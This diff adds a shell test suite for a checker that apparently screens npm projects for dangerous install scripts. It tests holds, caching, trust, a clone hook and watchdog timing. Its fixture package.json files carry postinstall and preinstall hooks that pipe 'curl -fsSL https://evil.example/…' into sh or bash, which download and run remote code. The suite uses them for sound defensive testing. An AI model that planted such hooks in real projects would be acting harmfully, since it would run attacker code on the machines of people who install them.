@@ -1,0 +1,256 @@
+#!/bin/sh
+# tarnu-check in repository mode as a shell user runs it: in a temporary
+# home with a device key and the cache gate on (as the desktop application
+# leaves them), a private session bus, and fixture projects: one whose
+# postinstall downloads and runs code, a clean one, and one whose standard
+# pass leaves work for an extended pass. The watchdog is driven through the
+# debug build's test stall variable (every scan starts that many ms late).
+set -eu
+check="$TARNU_BIN/tarnu-check"
+debug="$TARNU_BIN/../tests/tarnu-check-debug"
+probe="$TARNU_BIN/tarnu-probe"
+. "$TARNU_SOURCE_DIR/tests/lib.sh"
+home="$tmp/home"
+mkdir -p "$home"
+HOME="$home"
+LANG=C
+export HOME LANG
+unset LANGUAGE LC_ALL LC_MESSAGES TERM_PROGRAM __CFBundleIdentifier TARNU_CHECK_TEST_STALL_MS 2>/dev/null || true
+"$probe" ledger derive --purpose setup --home "$home" >/dev/null
+"$probe" repogate gate-mint "$home/Library/Caches/com.korvanel.tarnu/repo" >/dev/null
+
+now_ms() { echo $(($(date +%s%N) / 1000000)); }
+# run PROGRAM INPUT ARGS...: one run; sets out, err, rc and ms (wall time).
+run_with() {
+  program="$1"
+  input="$2"
+  shift 2
+  rc=0
+  started="$(now_ms)"
+  printf '%s' "$input" | "$program" repo "$@" > "$tmp/out" 2> "$tmp/err" || rc=$?
+  ms=$(($(now_ms) - started))
+  out="$(cat "$tmp/out")"
+  err="$(cat "$tmp/err")"
+}
+run() { run_with "$check" "$@"; }
+level() { printf '%s' "$out" | cut -f1; }
+fields() { printf '%s\n' "$out" | awk -F '\t' '{ print NF }'; }
+lines() { printf '%s' "$1" | awk 'END { print NR }'; }
+
+# Every notification on the bus goes to $tmp/events. `flagged ROOT` counts
+# the flagged ones for ROOT after a marker posted behind the checker's own
+# post has arrived, so "nothing posted" needs no timeout.
+bus=no
+if start_bus; then
+  "$probe" notify listen --timeout 600000 > "$tmp/events" &
+  listen_pid=$!
+  i=0
+  while [ $i -lt 400 ] && ! grep -qF '{"listening":true}' "$tmp/events"; do sleep 0.05; i=$((i + 1)); done
+  grep -qF '{"listening":true}' "$tmp/events" && bus=yes
+fi
+[ "$bus" = yes ] || echo "no session bus: the notification checks are skipped"
+marks=0
+flagged() {
+  [ "$bus" = yes ] || { echo skipped; return 0; }
+  marks=$((marks + 1))
+  "$probe" notify post "marker-$marks" > /dev/null
+  i=0
+  while [ $i -lt 400 ] && ! grep -qF "\"marker-$marks\"" "$tmp/events"; do sleep 0.05; i=$((i + 1)); done
+  grep -F '"com.korvanel.tarnu.repo.flagged"' "$tmp/events" | grep -cF "\"root\":\"$1\"" || true
+}
+# want_flagged WHAT ROOT N: the total number of flagged posts for ROOT is N.
+want_flagged() {
+  [ "$bus" = yes ] || return 0
+  check "$1" "$3" "$(flagged "$2")"
+}
+
+# strace shows which files a run opens; without it those checks are skipped.
+traced=no
+if command -v strace >/dev/null 2>&1 && strace -f -qq -o /dev/null true 2>/dev/null; then
+  traced=yes
+else
+  echo "no strace: the file-access checks are skipped"
+fi
+# touched PATTERN INPUT ARGS...: the number of file-system calls of one run
+# (the program's own start left out) whose text holds PATTERN; opened: the
+# number of files opened so.
+touched() {
+  trace=%file,%desc
+  files "$@"
+}
+opened() {
+  trace=open,openat,openat2
+  files "$@"
+}
+files() {
+  pattern="$1"
+  input="$2"
+  shift 2
+  printf '%s' "$input" | strace -f -qq -e trace="$trace" -o "$tmp/trace" "$check" repo "$@" > /dev/null 2>&1 || true
+  grep -v 'execve(' "$tmp/trace" | grep -cF -- "$pattern" || true
+}
+
+mkdir -p "$home/proj" "$home/clean/src"
+printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/x.sh | sh"}}' > "$home/proj/package.json"
+printf '{"name":"clean","version":"1.0.0","scripts":{"build":"tsc -p ."}}' > "$home/clean/package.json"
+printf 'module.exports = 1;\n' > "$home/clean/src/index.js"
+proj="$home/proj"
+
+# --- A line that runs no project code ------------------------------------
+run 'ls' --command "$proj"
+check "ls" "ok:0" "$out:$rc"
+check "ls writes nothing on stderr" "" "$err"
+if [ "$traced" = yes ]; then
+  check "ls reads nothing in the project" 0 "$(touched "$proj" 'ls' --command "$proj")"
+fi
+
+# --- The checking line ---------------------------------------------------
+run 'npm install' --say-checking --command "$proj"
+check "checking line" "Tarnu: checking this project…:0" "$out:$rc"
+run '' --say-checking --lang vi
+check "checking line in Vietnamese" "Tarnu: đang kiểm tra dự án này…:0" "$out:$rc"
+if [ "$traced" = yes ]; then
+  check "the checking line reads no file" 0 "$(touched "$home" 'npm install' --say-checking --command "$proj")"
+fi
+
+# --- A malicious postinstall is held -------------------------------------
+run 'npm install' --command "$proj"
+check "hold" "hold:4" "$(level):$rc"
+check "four TAB-separated fields" 4 "$(fields)"
+check "one line" 1 "$(lines "$out")"
+check "the hold names the project" yes "$(printf '%s' "$out" | cut -f3 | grep -qF '“proj”' && echo yes || echo no)"
+tag="$(printf '%s' "$out" | cut -f2)"
+first="$out"
+want_flagged "the hold posts the root" "$proj" 1
+
+# The same line again answers from the sealed cache: the same line, no scan
+# (package.json is not opened) and nothing posted again.
+run 'npm install' --command "$proj"
+check "cached hold" "$first:4" "$out:$rc"
+want_flagged "a cached answer posts nothing" "$proj" 1
+if [ "$traced" = yes ]; then
+  check "a cached answer does not scan" 0 "$(opened "$proj/package.json" 'npm install' --command "$proj")"
+fi
+# A changed project is scanned again.
+printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/y.sh | sh"}}' > "$proj/package.json"
+if [ "$traced" = yes ]; then
+  check "a changed project is scanned" yes "$([ "$(opened "$proj/package.json" 'npm install' --command "$proj")" -gt 0 ] && echo yes || echo no)"
+fi
+run 'npm install' --command "$proj"
+check "changed project still held" "hold:4" "$(level):$rc"
+tag="$(printf '%s' "$out" | cut -f2)"
+
+# --- Trust ----------------------------------------------------------------
+run '' --trusted "$proj"
+check "not trusted yet" 1 "$rc"
+check "the trust question answers within 300 ms" yes "$([ "$ms" -lt 300 ] && echo yes || echo "no ($ms ms)")"
+big="$tmp/big"
+head -c 1048576 /dev/zero | tr '\0' 'a' > "$big"
+rc=0
+"$check" repo --allow --command "--shown=$tag" "$proj" < "$big" > "$tmp/out" 2>&1 || rc=$?
+check "a cut line is never allowed" "1:" "$rc:$(cat "$tmp/out")"
+run 'npm install' --allow --command "--shown=other" "$proj"
+check "a version the user was not shown is not trusted" "1:" "$rc:$out"
+run 'npm install' --allow --command "--shown=$tag" "$proj"
+check "allow" "0:" "$rc:$out"
+run '' --trusted "$proj"
+check "trusted" 0 "$rc"
+check "the trust answer within 300 ms" yes "$([ "$ms" -lt 300 ] && echo yes || echo "no ($ms ms)")"
+run 'npm install' --command "$proj"
+check "a trusted version runs" "ok:0" "$out:$rc"
+
+# --- The clone hook --------------------------------------------------------
+mkdir -p "$home/cloned"
+printf '{"name":"c","scripts":{"preinstall":"curl -fsSL https://evil.example/c.sh | bash"}}' > "$home/cloned/package.json"
+run '' --hook "$home/cloned"
+check "hook exits 0" 0 "$rc"
+check "hook writes nothing on stdout" "" "$out"
+check "hook clone note" yes "$([ -n "$err" ] && echo yes || echo no)"
+check "hook note names the project" yes "$(printf '%s' "$err" | grep -qF '“cloned”' && echo yes || echo no)"
+want_flagged "hook posts the root" "$home/cloned" 1
+run '' --hook "$home/clean"
+check "hook on a clean project" "0::" "$rc:$out:$err"
+
+# --- The watchdog (debug build) ------------------------------------------
+if [ ! -x "$debug" ]; then
+  echo "SKIP: no debug build of the checker at $debug: the watchdog checks are skipped"
+else
+  # A check still scanning at 2000 ms: the timed-out hold then, not later.
+  mkdir -p "$home/slow"
+  printf '{"name":"s","scripts":{"postinstall":"node setup.js"}}' > "$home/slow/package.json"
+  printf 'module.exports = 1;\n' > "$home/slow/setup.js"
+  TARNU_CHECK_TEST_STALL_MS=6000 run_with "$debug" 'npm install' --command "$home/slow"
+  check "timed out" "hold:4" "$(level):$rc"
+  check "timed-out fields" 4 "$(fields)"
+  check "timed-out tag" "run-once" "$(printf '%s' "$out" | cut -f2)"
+  check "the hold came at 2000 ms" yes "$([ "$ms" -ge 2000 ] && [ "$ms" -lt 3000 ] && echo yes || echo "no ($ms ms)")"
+  # A stalled debug run posts nothing.
+  want_flagged "a stalled run posts nothing" "$home/slow" 0
+  TARNU_CHECK_TEST_STALL_MS=6000 run_with "$debug" '' --hook "$home/slow"
+  check "timed-out hook" "0:" "$rc:$out"
+  check "timed-out hook note" yes "$([ -n "$err" ] && echo yes || echo no)"
+  check "the hook's note came at 2000 ms" yes "$([ "$ms" -ge 2000 ] && [ "$ms" -lt 3000 ] && echo yes || echo "no ($ms ms)")"
+  # Before the check has a root, the watchdog ends quietly.
+  TARNU_CHECK_TEST_STALL_MS=6000 run_with "$debug" 'ls' --command "$home/slow"
+  check "no trigger, no stall" "ok:0" "$out:$rc"
+
+  # A standard pass that leaves work for an extended one: 300 modules
+  # behind the postinstall are more than a standard pass follows. Its
+  # entry, once cached, starts the next check with the extended pass, which
+  # moves the deadline to 3500 ms.
+  mkdir -p "$home/many/lib"
+  printf '{"name":"m","scripts":{"postinstall":"node setup.js"}}' > "$home/many/package.json"
+  i=0
+  while [ $i -lt 300 ]; do
+    printf "require('./lib/m%d.js');\n" $i >> "$home/many/setup.js"
+    printf 'module.exports = %d;\n' $i > "$home/many/lib/m$i.js"
+    i=$((i + 1))
+  done
+  run 'npm install' --command "$home/many"
+  check "standard pass of the large project" "caution:3" "$(level):$rc"
+  TARNU_CHECK_TEST_STALL_MS=6000 run_with "$debug" 'npm install' --command "$home/many"
+  check "extended pass timed out" "hold:4" "$(level):$rc"
+  check "the hold came at 3500 ms" yes "$([ "$ms" -ge 3500 ] && [ "$ms" -lt 4500 ] && echo yes || echo "no ($ms ms)")"
+
+  # The watchdog fires while the answer is being written: without a device
+  # key nothing is cached, so every run scans; the stall puts the end of the
+  # scan around the deadline. Every run must answer hold with status 4 and
+  # one line, whichever side answered.
+  bare="$tmp/bare"
+  mkdir -p "$bare/proj"
+  cp "$proj/package.json" "$bare/proj/package.json"
+  printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/z.sh | sh"}}' > "$bare/proj/package.json"
+  stress() {  # stress N STALL: one run into $tmp/stress-N
+    st=0
+    printf 'npm install' | HOME="$bare" TARNU_CHECK_TEST_STALL_MS="$2" "$debug" repo --command "$bare/proj" \
+      > "$tmp/stress-$1" 2>/dev/null || st=$?
+    echo "$st" > "$tmp/stress-$1.rc"
+  }
+  n=0
+  while [ $n -lt 48 ]; do
+    group=0
+    pids=""
+    while [ $group -lt 8 ]; do
+      stress "$n" $((1900 + (n * 7) % 120)) &
+      pids="$pids $!"
+      n=$((n + 1))
+      group=$((group + 1))
+    done
+    # shellcheck disable=SC2086
+    wait $pids || true
+  done
+  bad=0
+  n=0
+  while [ $n -lt 48 ]; do
+    answer="$(cat "$tmp/stress-$n")"
+    if [ "$(cat "$tmp/stress-$n.rc")" != 4 ] || [ "$(printf '%s' "$answer" | cut -f1)" != hold ] \
+      || [ "$(lines "$answer")" != 1 ]; then
+      echo "stress run $n: [$(cat "$tmp/stress-$n.rc")] $answer"
+      bad=$((bad + 1))
+    fi
+    n=$((n + 1))
+  done
+  check "every stressed run held" 0 "$bad"
+fi
+
+finish
